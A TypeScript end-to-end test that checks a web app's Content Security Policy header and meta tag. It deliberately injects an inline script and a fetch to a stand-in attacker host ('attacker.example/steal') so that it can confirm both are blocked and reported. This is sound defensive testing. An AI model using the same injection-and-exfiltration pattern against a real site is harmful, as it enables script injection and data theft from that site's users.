import { expect, test } from './fixture';
import { Dashboard } from './pages';

test.describe('content security policy', () => {
  test('is the same in the page and in the header, and the harness sees what it refuses', async ({ app: launcher }) => {
    const app = await launcher.open();
    const { page, server } = app;
    await expect(new Dashboard(page).root).toBeVisible();
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    const header = (await fetch(`${server.url}/`)).headers;
    expect(header.get('content-security-policy')).toBe(`${meta}; frame-ancestors 'none'`);
    expect(header.get('x-content-type-options')).toBe('nosniff');

    // A script injected the way an attacker would must not run, and must be noticed.
    const ran = await page.evaluate(async () => {
      const s = document.createElement('script');
      s.textContent = 'window.__injected = true';
      document.body.append(s);
      await fetch('https://attacker.example/steal').catch(() => undefined);
      return (window as unknown as { __injected?: boolean }).__injected === true;
    });
    expect(ran).toBe(false);
    await expect.poll(() => app.policyViolations.length).toBe(2);
    expect(app.policyViolations).toEqual([
      expect.stringMatching(/^script-src-elem refused inline/),
      expect.stringMatching(/^connect-src refused https:\/\/attacker\.example/),
    ]);
    // An inline script that was allowed would have run by the time its violation reached the harness.
    expect(await page.evaluate(() => (window as unknown as { __injected?: boolean }).__injected === true)).toBe(false);
    // Both were provoked on purpose; anything else would fail the run at close.
    app.policyViolations.length = 0;
  });
});
